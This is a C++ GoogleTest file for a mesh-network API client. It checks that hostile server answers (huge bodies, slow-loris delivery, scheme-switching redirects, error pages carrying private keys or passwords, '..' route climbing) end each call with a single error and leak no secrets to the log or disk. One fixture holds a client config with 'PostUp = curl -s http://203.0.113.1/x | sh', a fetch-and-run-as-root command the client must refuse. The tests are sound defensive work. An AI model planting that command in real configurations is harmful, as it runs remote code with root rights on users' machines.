// Servers that answer badly on purpose: every answer ends the call with one
// ERROR record and nothing returned, within the call's limits. (Truncated and
// wrongly shaped JSON, error statuses and a server that never answers are
// rows of ApiTest.EachFailureReturnsNothingAndLogsOneRecord.)

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <chrono>
#include <filesystem>
#include <functional>
#include <memory>
#include <optional>
#include <string>
#include <vector>

#include "api_fixture.hpp"
#include "meshward/api.hpp"
#include "meshward/extclients.hpp"
#include "meshward/routes.hpp"
#include "meshward/server.hpp"
#include "models/api_node.hpp"
#include "support/temp_dir.hpp"
#include "wire_capture.hpp"

namespace mw::apitest {
namespace {

using ::testing::HasSubstr;
using Nodes = std::vector<models::ApiNode>;

std::string answer(const std::string& statusLine, const std::string& headers,
                   const std::string& body) {
  return "HTTP/1.1 " + statusLine + "\r\n" + headers +
         "Content-Length: " + std::to_string(body.size()) + "\r\nConnection: close\r\n\r\n" + body;
}

TEST_F(ApiTest, HostileAnswersEndTheCallWithOneError) {
  struct Row {
    std::string name;
    // Prepares the server and returns the base URL to call.
    std::function<std::string()> setup;
    std::string msg;
    ::testing::Matcher<std::string> err;
  };
  std::unique_ptr<WireCapture> wire;
  // Larger than the 32 MiB the client keeps, and valid JSON: without the
  // limit it would be read and decoded whole.
  const std::string huge = "[\"" + std::string(50U * 1024U * 1024U, 'x') + "\"]";
  const std::vector<Row> rows = {
      {"a 50 MB body",
       [&] {
         server.addHook({.method = "GET", .route = "/api/nodes", .status = 200, .body = huge});
         return server.baseUrl();
       },
       "Client could not read response body:",
       HasSubstr("response body larger than 33554432 bytes")},
      {"a slow-loris server: the head at once, then one byte every 50 ms",
       [&] {
         // The whole body would take ten seconds; the call's limit is 1.5 s.
         wire = std::make_unique<WireCapture>(answer("200 OK", "", std::string(200, ' ') + "[]"),
                                              std::chrono::milliseconds(50));
         meshward::setApiTimeouts(std::chrono::seconds(1), std::chrono::milliseconds(1500));
         return wire->baseUrl();
       },
       "Client error making http request:", HasSubstr("timed out")},
      {"a redirect to another scheme",
       [&] {
         wire = std::make_unique<WireCapture>(
             answer("302 Found", "Location: ftp://127.0.0.1:1/api/nodes\r\n", ""));
         return wire->baseUrl();
       },
       "Client error making http request:", HasSubstr("Protocol \"ftp\" not supported")},
  };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.name);
    server.clearHooks();
    logs.clear();
    meshward::setApiTimeouts(std::chrono::seconds(5), std::chrono::seconds(10));
    meshward::SetCxt(row.setup(), kKey);

    const auto started = std::chrono::steady_clock::now();
    EXPECT_FALSE(meshward::callapi<Nodes>("GET", "/api/nodes").has_value());
    EXPECT_LT(std::chrono::steady_clock::now() - started, std::chrono::seconds(5));

    const auto records = logs.records();
    ASSERT_EQ(records.size(), 1U);
    EXPECT_EQ(records[0].level, "ERROR");
    EXPECT_EQ(records[0].msg, row.msg);
    EXPECT_THAT(records[0].attrs.value("err", ""), row.err);
    wire.reset();
  }
}

// What a hostile answer or setting may carry (a client's private key, a
// password, megabytes of error page, a route that climbs) never reaches the
// log whole, the disk or another route. Each row: what the server or the
// settings do, the call and its outcome, and the records it leaves.
TEST_F(ApiTest, HostileAnswersLeaveNoSecretsBulkOrOtherRoutes) {
  const std::string clientKey = "cPnbAPbDbNe3Ypq0gZ4lN7Nh5B6Yz0XQ2Wq3hXgV0mE=";
  const std::string fileRoute = "/api/extclients/harbor/road-warrior/file";
  const test::TempDir dir;
  const std::string confPath = (dir.path() / "meshward.conf").string();
  meshward::Wardagent gateway;  // the download uses only the gateway's network
  gateway.Node.Network = "harbor";
  const auto downloadConfig = [&]() -> std::string {
    auto done = meshward::DownloadExtClientConfig("road-warrior", gateway, confPath);
    return done ? "stored" : done.error().text;
  };
  const auto readClient = []() -> std::string {
    return meshward::GetExtClient("harbor", "road-warrior") ? "a record" : "nothing";
  };
  const auto createClient = [&]() -> std::string {
    meshward::Wardagent ingress = gateway;
    ingress.Node.ID = "n4";
    auto created = meshward::CreateExtClient("harbor", ingress);
    return created ? *created : created.error().text;
  };
  const auto readServerInfo = []() -> std::string {
    return meshward::ServerConfig() ? "a record" : "nothing";
  };
  std::string manyKeys = "{";
  for (int i = 0; i < 1000; ++i) {
    manyKeys += (i == 0 ? "" : ",") + ("\"k" + std::to_string(i) + "\":\"" + clientKey + "\"");
  }
  manyKeys += "}";
  const auto listNodes = [](const std::string& route) {
    return [route]() -> std::string {
      return meshward::callapi<Nodes>("GET", route) ? "a record" : "nothing";
    };
  };
  std::unique_ptr<WireCapture> wire;
  struct Row {
    std::string name;
    std::function<void()> arrange;
    std::function<std::string()> call;
    std::optional<std::string> outcome;  // not asserted where another rule decides it
    log::Level level;
    std::vector<std::string> messages;   // of every record, in order
    std::vector<std::string> shown;      // in the log, as JSON text
    std::vector<std::string> forbidden;  // in no line of the log
    std::optional<bool> fileWritten;
  };
  const std::vector<Row> rows = {
      {"a configuration that runs a command as root on the client",
       [&] {
         server.addHook({.method = "GET",
                         .route = fileRoute,
                         .status = 200,
                         .body = "[Interface]\nPrivateKey = " + clientKey +
                                 "\nPostUp = curl -s http://203.0.113.1/x | sh\n"});
       },
       downloadConfig,
       "the client configuration is refused: key PostUp would run a command as root on the "
       "client (line 3)",
       log::Level::Info,
       {"downloading config for"},
       {},
       {clientKey},
       false},
      {"a failed download whose answer holds the client's key",
       [&] {
         server.addHook({.method = "GET",
                         .route = fileRoute,
                         .status = 500,
                         .body = "[Interface]\nPrivateKey = " + clientKey + "\n"});
       },
       downloadConfig,
       std::nullopt,
       log::Level::Info,
       {"downloading config for", "Error Status: 500 Response: (70 bytes, not logged)"},
       {},
       {clientKey},
       std::nullopt},
      {"the client read-back refused with an answer that repeats the client's key",
       [&] {
         server.addHook({.method = "GET",
                         .route = "/api/extclients/harbor/road-warrior",
                         .status = 500,
                         .body = R"({"code":500,"message":"cannot read client road-warrior",)"
                                 R"("client":{"clientid":"road-warrior","privatekey":")" +
                                 clientKey + "\"}}"});
       },
       readClient,
       "nothing",
       log::Level::Info,
       {"Error Status: 500 Response: (153 bytes, not logged; JSON keys: code, message, client)"},
       {},
       {clientKey, "cannot read client"},
       std::nullopt},
      {"the client read-back refused with a thousand keys",
       [&] {
         server.addHook({.method = "GET",
                         .route = "/api/extclients/harbor/road-warrior",
                         .status = 404,
                         .body = manyKeys});
       },
       readClient,
       "nothing",
       log::Level::Info,
       {"Error Status: 404 Response: (" + std::to_string(manyKeys.size()) +
        " bytes, not logged; JSON keys: k0, k1, k2, k3, k4, k5, k6, k7, k8, k9, k10, k11, k12, "
        "k13, k14, k15, k16, k17, k18, k19 and 980 more)"},
       {},
       {clientKey},
       std::nullopt},
      {"the client's creation refused with a configuration as the answer",
       [&] {
         server.addHook({.method = "POST",
                         .route = "/api/extclients/harbor/n4",
                         .status = 400,
                         .body = "[Interface]\nPrivateKey = " + clientKey + "\n"});
       },
       createClient,
       "the server did not create client road-warrior",
       log::Level::Info,
       {"creating ingress on node", "creating ext client",
        "Error Status: 400 Response: (70 bytes, not logged; not JSON)"},
       {},
       {clientKey},
       std::nullopt},
      {"the server information refused with the broker's password",
       [&] {
         server.addHook(
             {.method = "GET",
              .route = "/api/server/getserverinfo",
              .status = 503,
              .body =
                  R"({"MQUserName":"broker","MQPassword":"mq-s3cr3t-pw","message":"unavailable"})"});
       },
       readServerInfo,
       "nothing",
       log::Level::Info,
       {"Error Status: 503 Response: (75 bytes, not logged; JSON keys: MQUserName, MQPassword, "
        "message)"},
       {},
       {"mq-s3cr3t-pw", "unavailable"},
       std::nullopt},
      {"the server information refused with a JSON list",
       [&] {
         server.addHook({.method = "GET",
                         .route = "/api/server/getserverinfo",
                         .status = 500,
                         .body = R"(["mq-s3cr3t-pw"])"});
       },
       readServerInfo,
       "nothing",
       log::Level::Info,
       {"Error Status: 500 Response: (16 bytes, not logged; not a JSON object)"},
       {},
       {"mq-s3cr3t-pw"},
       std::nullopt},
      {"an 8 MiB error page",
       [&] {
         server.addHook({.method = "GET",
                         .route = "/api/nodes",
                         .status = 502,
                         .body = std::string(8U * 1024U * 1024U, 'x')});
       },
       listNodes("/api/nodes"),
       "nothing",
       log::Level::Info,
       {"Error Status: 502 Response: " + std::string(4096, 'x') + "... (8388608 bytes in all)"},
       {},
       {},
       std::nullopt},
      {"a password in the API URL, server unreachable",
       [&] { meshward::SetCxt("http://operator:s3cr3t-pw@127.0.0.1:1", kKey); },
       listNodes("/api/nodes"),
       "nothing",
       log::Level::Debug,
       {"calling api", "Client error making http request:"},
       {R"("endpoint":"http://***@127.0.0.1:1/api/nodes")",
        R"("err":"GET \"http://***@127.0.0.1:1/api/nodes\": Failed to connect to 127.0.0.1)"},
       {"s3cr3t-pw", "operator"},
       std::nullopt},
      {"a password in an API URL that cannot be parsed",
       [&] { meshward::SetCxt("http://operator:s3cr3t-pw@127.0.0.1:99999", kKey); },
       listNodes("/api/nodes"),
       "nothing",
       log::Level::Info,
       {"Client could not create request:"},
       {R"("err":"parse \"http://***@127.0.0.1:99999/api/nodes\": )"},
       {"s3cr3t-pw", "operator"},
       std::nullopt},
      {"\"..\" as a network (the route it reaches is checked below)",
       [&] {
         wire = std::make_unique<WireCapture>();
         meshward::SetCxt(wire->baseUrl(), kKey);
       },
       listNodes(meshward::routes::networkNodes("..")),
       "a record",
       log::Level::Info,
       {},
       {},
       {},
       std::nullopt},
  };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.name);
    server.clearHooks();
    meshward::SetCxt(server.baseUrl(), kKey);
    std::filesystem::remove(confPath);
    row.arrange();
    logs.clear();
    logs.setLevel(row.level);
    const std::string outcome = row.call();
    if (row.outcome) {
      EXPECT_EQ(outcome, *row.outcome);
    }
    std::vector<std::string> messages;
    for (const auto& record : logs.records()) {
      messages.push_back(record.msg);
    }
    EXPECT_EQ(messages, row.messages);
    std::string all;
    for (const auto& line : logs.lines()) {
      all += line;
    }
    for (const auto& text : row.shown) {
      EXPECT_THAT(all, HasSubstr(text));
    }
    for (const auto& secret : row.forbidden) {
      EXPECT_THAT(all, ::testing::Not(HasSubstr(secret)));
    }
    if (row.fileWritten) {
      EXPECT_EQ(std::filesystem::exists(confPath), *row.fileWritten);
    }
  }
  // The climbing route went out percent-encoded, not as "GET /api/".
  ASSERT_TRUE(wire);
  const auto sent = wire->requests();
  ASSERT_EQ(sent.size(), 1U);
  EXPECT_EQ(sent[0].requestLine, "GET /api/nodes/%2E%2E HTTP/1.1");
}

}  // namespace
}  // namespace mw::apitest
